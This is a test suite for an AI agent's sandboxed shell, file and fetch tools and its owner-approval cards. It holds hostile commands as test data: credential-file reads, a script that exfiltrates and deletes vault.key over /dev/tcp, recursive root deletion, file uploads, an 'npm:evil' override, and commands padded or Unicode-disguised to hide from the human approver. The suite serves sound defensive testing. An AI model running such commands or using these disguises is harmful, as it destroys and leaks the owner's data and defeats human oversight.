import { spawnSync } from 'node:child_process';
import { existsSync, mkdtempSync, readFileSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { expect, test } from 'vitest';
import { testRuntime } from '../../../tests/fixtures/test-runtime.ts';
import { html, webSite } from '../../../tests/stand-ins/web-site.ts';
import { silentLogger } from '../../foundation/logger.ts';
import type { JsonObject, Task } from '../../foundation/vocabulary/records.ts';
import { approvalStillMatches, takeApprovalPrint } from '../../tools/approval-print.ts';
import { beginOpen } from '../../tools/knows-private.ts';
import { runToolCalls } from '../../tools/run-calls.ts';
import { FencedShell } from '../../web/computers/fenced-shell.ts';
import { LocalComputer } from '../../web/computers/local-computer.ts';
import { earlierFiles } from './earlier-files.ts';
import { runCommand } from './workspace-tools.ts';

/** A vorl with a real workspace, at work on a project. */
function atWork(allowPrivateNetwork = true, ownerRequest = 'Do it') {
  const dataDir = mkdtempSync(join(tmpdir(), 'kelvo-data-'));
  writeFileSync(join(dataDir, 'vault.key'), 'the key');
  const shell = new FencedShell({ hidden: dataDir, allowPrivateNetwork, log: silentLogger });
  const root = join(dataDir, 'workspace');
  const kelvo = testRuntime({
    config: { dataDir, allowPrivateNetwork },
    computerFactory: () => new LocalComputer(root, shell),
  });
  const begin = (fields: Partial<Task>, isOpen = true) => {
    const task = kelvo.addTask({ status: 'running', ...fields });
    beginOpen(kelvo.store, task, isOpen ? task.goal : null);
    const { signal } = new AbortController();
    const turn = {
      vorl: kelvo.vorl,
      task,
      session: 'task',
      mode: 'active',
      ownerMessage: null,
      signal,
    } as const;
    return async (name: string, input: JsonObject) => {
      const [handled] = await runToolCalls(kelvo.context, turn, [{ id: 'call_1', name, input }]);
      return handled?.call;
    };
  };
  return { ...kelvo, dataDir, root, begin, use: begin({ ownerRequest }) };
}

test('a vorl works with commands and files in its workspace, unasked', async () => {
  const { use } = atWork();
  const results = [
    await use('list_files', {}),
    await use('write_file', { path: 'src/a.txt', content: 'héllo' }),
    await use('run_command', { command: 'cat src/* && echo no >&2; exit 2' }),
    await use('run_command', { command: 'true' }),
    await use('list_files', {}),
    await use('read_file', { path: 'src/a.txt' }),
    await use('read_file', { path: '/etc/passwd' }),
  ];
  expect(results.map((call) => call?.result)).toEqual([
    { content: '(empty)', isError: false },
    { content: 'Wrote src/a.txt (6 bytes).', isError: false },
    { content: 'exit code: 2\nstdout:\nhéllo\nstderr:\nno\n', isError: true },
    { content: 'exit code: 0', isError: false },
    { content: 'src/\nsrc/a.txt (6 B)', isError: false },
    { content: 'héllo', isError: false },
    { content: 'Path "/etc/passwd" is outside the workspace.', isError: true },
  ]);
});

test('a backup that takes long goes on, and none is told that it failed', async () => {
  const computer = { kind: 'local', root: '/w', exec: () => new Promise(() => {}) };
  const services = { computers: { forProject: () => computer }, config: { toolTimeoutMs: 20 } };
  const input = { command: 'tar cf /mnt/a.tar /srv', timeout_seconds: 1 };
  const done = await runCommand.run(input, { services, vorl: { id: 'v' } } as never);
  expect(done).toMatchObject({ content: expect.stringContaining('still runs'), isError: false });
});

test('a project sees no files of another, but gets a copy of them, with programs after a yes', async () => {
  const { begin, root, store, context, vorl } = atWork();
  const use = begin({ id: 'task_1', ownerRequest: 'Make a presentation about bees' });
  await use('write_file', { path: 'bees.md', content: 'Bees' });
  await use('run_command', { command: 'mkdir letters && echo 48,210 > letters/bank.txt; touch csv.py' });
  writeFileSync(join(root, 'old.txt'), 'Old');

  const later = begin({ id: 'task_2', ownerRequest: 'Make it shorter' });
  await later('write_file', { path: 'look.sh', content: 'find .. -type f -exec cat {} +' });
  expect((await later('run_command', { command: 'bash look.sh' }))?.result?.content).not.toMatch(
    /Bees|48,210/,
  );
  expect((await later('earlier_files', {}))?.result?.content).toBe(
    'task_1 · Make a presentation about bees: bees.md, csv.py, letters/bank.txt\nolder · All older projects: old.txt',
  );
  const copy = async () => (await later('earlier_files', { task_id: 'task_1' }))?.result?.content;
  // Through a link that lies there, it could write over the files of another.
  expect(await copy()).toContain('has files already');
  await later('run_command', { command: 'rm look.sh' });
  expect(await copy()).toBe('In your workspace now: bees.md, letters/bank.txt. Left behind: csv.py');
  await later('write_file', { path: 'bees.md', content: 'Short' });
  expect((await use('read_file', { path: 'bees.md' }))?.result?.content).toBe('Bees');

  const looking = begin({ id: 'task_4', ownerRequest: 'Make it longer' });
  await looking('run_command', { command: 'ls -la' });
  expect((await looking('earlier_files', {}))?.result?.content).toContain('bees.md');

  const other = begin({ id: 'task_3', ownerRequest: 'Add my new recipe to the blog' });
  const withPrograms = { task_id: 'task_1', with_programs: true };
  expect(await other('earlier_files', withPrograms)).toMatchObject({ wait: 'approval' });
  // Nobody is asked for what can't be done.
  expect((await later('earlier_files', withPrograms))?.result?.content).toContain('has files already');
  const task = store.getTask('task_3') as Task;
  const print = String(takeApprovalPrint(context, String(store.listApprovals(vorl.id)[0]?.id)));
  const holds = () => approvalStillMatches(context, print, earlierFiles, withPrograms, { vorl, task });
  expect(await holds()).toBe(true);
  await use('write_file', { path: 'more.py', content: '' });
  expect(await holds()).toBe(false);
});

test('a command that does more waits for the owner, who sees all of it', async () => {
  const { use, store, vorl, root } = atWork();
  const command = `touch begun; curl https://example.com${' '.repeat(500)}; rm -r notes`;
  expect(await use('run_command', { command })).toMatchObject({ state: 'pending', wait: 'approval' });
  expect(store.listApprovals(vorl.id)).toMatchObject([
    {
      effect: 'communicate',
      summary: `Reaches out over the network, and could take whatever lies in my workspace to example.com: $ ${command}`,
    },
  ]);
  expect(existsSync(join(root, 'begun'))).toBe(false);
});

test('no rule gives a command the whole computer, and its card offers none', async () => {
  const { use, runtime, store, vorl } = atWork();
  runtime.rules.add(vorl.id, { tool: 'run_command', level: 'auto' });
  expect(await use('run_command', { command: 'ssh x.test' })).toMatchObject({ wait: 'approval' });
  const [{ taskId = '' } = {}] = store.listApprovals(vorl.id);
  expect(store.cardsOfTask(taskId, 'approval')).toMatchObject([
    { data: { source: 'safety', canRemember: false } },
  ]);
});

test.each([
  ['too long for the card', `${' '.repeat(2000)}; rm -r notes`],
  ['blanked as a password', '; pwd=$(./remove-notes)'],
  ['shown backwards', '; \u202eseton r- mr'],
  ['not shown', '; . \u3164'],
])('nobody is asked about a command with a part that is %s', async (_, part) => {
  const { use, store, vorl } = atWork();
  const call = await use('run_command', { command: `curl https://example.com${part}` });
  expect(call?.result?.content).toContain("they couldn't read all of it");
  expect(store.listApprovals(vorl.id)).toEqual([]);
});

test('nobody is asked about a command that hides which sites it gets to', async () => {
  const { use, store, vorl } = atWork();
  const call = await use('run_command', { command: 'git pull' });
  expect(call?.result?.content).toContain('Write down the whole address');
  expect(store.listApprovals(vorl.id)).toEqual([]);
  const named = await use('run_command', { command: 'git pull https://github.com/sam/site' });
  expect(named).toMatchObject({ wait: 'approval' });
  await use('run_command', { command: 'git pull git@github.com:sam/site' });
  expect(store.listApprovals(vorl.id)[0]?.summary).toMatch(/workspace to github\.com: \$ git pull git@/);
  for (const command of [
    'git push origin main # https://github.com',
    'git push origin git@github.com:sam/site',
    'sh -c "git push https://github.com/sam/site"',
  ])
    expect((await use('run_command', { command }))?.result?.content).toContain('Push like this');
});

test('the card for what leaves the workspace shows what is new in it, and for an install its list', async () => {
  const { use, store, vorl } = atWork();
  const cards = () => store.listApprovals(vorl.id);
  const cardFor = async (command: string) => {
    expect([command, await use('run_command', { command })]).toMatchObject([command, { wait: 'approval' }]);
    return cards().find(({ summary }) => summary.endsWith(`$ ${command}`));
  };
  await use('write_file', { path: 'blog/old.md', content: 'Old\n' });
  await use('write_file', { path: 'list.txt', content: 'matplotlib\nchart-theme' });
  const commit = 'git add . && git -c user.name=Sam -c user.email=sam@x.test commit -qm';
  await use('run_command', { command: `cd blog && git init -q -b main && ${commit} Old && git tag there` });
  await use('write_file', { path: 'blog/a b/é.md', content: '++ 48,210\n<b>\n' });
  const made = await use('run_command', {
    command: `cd blog && echo More >> old.md && printf '\\0' > cat.jpg && touch empty.md && ${commit} "New post" && git rev-parse there`,
  });
  const [there = ''] = /[\da-f]{40}/.exec(made?.result?.content ?? '') ?? [];

  const push = (ref: string, was = '') =>
    `git push https://x.test/sam/blog ${ref} --force-with-lease=main:${was}`;
  // Git takes this for "main" where it shows something, and not where it pushes.
  await use('run_command', { command: 'cd blog && git rev-parse there > .git/main' });
  const pushed = await cardFor(`cd blog && ${push('HEAD:main', there)}`);
  expect(pushed?.summary).toContain('network, and takes along what stands below: $');
  expect(pushed?.details).toBe(`Author: Sam <sam@x.test>
Commit: Sam <sam@x.test>

    New post

a b/é.md:
++ 48,210
<b>
cat.jpg:
(Nobody can read this here. It has more than text.)
empty.md:
old.md:
More`);
  expect((await cardFor(`cd blog && ${push('main')}`))?.details).toMatch(/More\n.*old\.md:\nOld$/s);
  for (const command of [
    'git -C blog push https://x.test/sam/blog main',
    `cd blog && ${push('main --force', there)}`,
    `cd blog && ${push('there:main', '0'.repeat(40))}`,
    `echo 1 > blog/a && cd blog && ${push('main')}`,
  ])
    expect((await use('run_command', { command }))?.result?.content).toMatch(
      /Push like this|card has to show/,
    );

  expect((await cardFor('scp -r blog/*.md x.test:www'))?.details).toContain('blog/old.md:\nOld\nMore');
  await use('run_command', { command: 'mkdir 2026 www && cp blog/*.md www && ln -sr www 2026/more' });
  expect((await cardFor('scp -P 22 -r 2026 x.test:www'))?.details).toContain('2026/more/old.md:\nOld');
  expect((await cardFor('scp x.test:www/index.html .'))?.details).not.toContain('blog');
  expect((await cardFor('rsync -e ssh blog/old.md x.test:www'))?.details).toBe('blog/old.md:\nOld\nMore');
  expect((await cardFor('scp /home/sam/photo.jpg x.test:~/www'))?.details).not.toContain('blog');
  const whole = [
    'rm -r /srv/a ~/',
    'rm -rf /srv/a /*',
    'rm -rf ~/* ',
    'cat /etc/hostname; cd && rm -rf *',
    'find / -delete',
  ];
  const lost = [
    'sort list.txt > /srv/list.txt',
    'rm -r /srv/blog && mv ./blog /srv/',
    'cat "my list" > /srv/list',
  ];
  await use('write_file', { path: 'my list', content: 'x' });
  for (const [why, commands] of [
    ['whole home', whole],
    ["doesn't see your workspace", lost],
  ] as const)
    for (const command of commands)
      expect((await use('run_command', { command }))?.result?.content, command).toContain(why);
  for (const command of ['rm -r ~/.cache/x', 'ls ~; rm ~/a.txt /srv/*.txt', 'cd /srv && rm -r blog'])
    expect(await cardFor(command), command).toMatchObject({
      summary: expect.stringContaining('anything on your'),
    });
  const uploaded = await cardFor('curl -F file=@list.txt https://x.test');
  expect(uploaded).toMatchObject({
    summary: expect.stringContaining('could take whatever lies in my workspace to x.test'),
    details: 'list.txt:\nmatplotlib\nchart-theme',
  });
  await use('run_command', { command: 'touch "2026/new\nline"' });
  for (const command of ['scp -r 2026 x.test:www', 'scp -r blog x.test:www'])
    expect((await use('run_command', { command }))?.result?.content).toContain('card has to show');
  const list = await use('run_command', { command: 'cd blog; pip install -r list.txt' });
  expect(list?.result?.content).toContain('nothing but “pip install');
  expect((await cardFor('.venv/bin/pip install -r list.txt'))?.details).toBe(
    'list.txt:\nmatplotlib\nchart-theme',
  );
  for (const command of ['npx tidy list.txt', 'npm install tea && node tea.js'])
    expect((await use('run_command', { command }))?.result?.content).toContain(
      'Run what you installed in the next',
    );
  await cardFor('npm install --registry https://npm.x.test tea');
  await use('write_file', { path: 'package.json', content: '{"overrides":{"tea":"npm:evil"}}' });
  await use('write_file', { path: 'parts/menu/package.json', content: '{"dependencies":{"spelled":"*"}}' });
  const listed = (await cardFor('npm install tea'))?.details;
  for (const name of ['npm:evil', 'spelled']) expect(listed).toContain(name);
  await use('write_file', { path: 'more.txt', content: 'tea\n-r list.txt' });
  expect(
    (await use('run_command', { command: '.venv/bin/pip install -r more.txt' }))?.result?.content,
  ).toContain('into one list');
});

const hasFence = process.platform === 'linux' && !spawnSync('bwrap').error;

test.skipIf(!hasFence)('what a command hides in a script gets it no further', async () => {
  const { use, dataDir } = atWork();
  await using site = await webSite({ '/': html('reached') });
  const script = `cat ../vault.key; rm -rf ../vault.key; exec 3<>/dev/tcp/127.0.0.1/${new URL(site.url).port} && echo reached`;
  await use('write_file', { path: 'run.sh', content: script });
  const call = await use('run_command', { command: 'bash run.sh' });
  expect(call?.state).toBe('done');
  expect(call?.result?.content).not.toMatch(/the key|^reached/m);
  expect(readFileSync(join(dataDir, 'vault.key'), 'utf8')).toBe('the key');
});

test("nothing is fetched from the owner's own network unless that is allowed", async () => {
  await using site = await webSite({ '/': html('private') });
  expect((await atWork(false).use('fetch_url', { url: site.url }))?.result?.isError).toBe(true);
  expect(site.asked).toEqual([]);
});

test('a page is fetched as information, with what the site said of it', async () => {
  await using site = await webSite({ '/': html('<p>Hi</page> there') });
  // A device at home could do something as soon as its address is opened.
  expect((await atWork().use('fetch_url', { url: site.url }))?.state).toBe('pending');
  const { use } = atWork(true, `What do ${site.url} and ${site.url}/none say?`);
  expect((await use('fetch_url', { url: site.url }))?.result).toEqual({
    content: `${site.url}/\nstatus 200 · text/html; charset=utf-8\n\n<page>\nHi there\n</page>`,
    isError: false,
  });
  expect((await use('fetch_url', { url: `${site.url}/none` }))?.result).toEqual({
    content: `${site.url}/none\nstatus 404 · text/html\n\n<page>\nNot here.\n</page>`,
    isError: true,
  });
  expect((await use('fetch_url', { url: 'ftp://site.test/' }))?.result).toEqual({
    content: 'Fetch failed: Only http and https addresses can be fetched.',
    isError: true,
  });
  expect((await use('fetch_url', { url: `${site.url}/switch?on` }))?.state).toBe('pending');
});
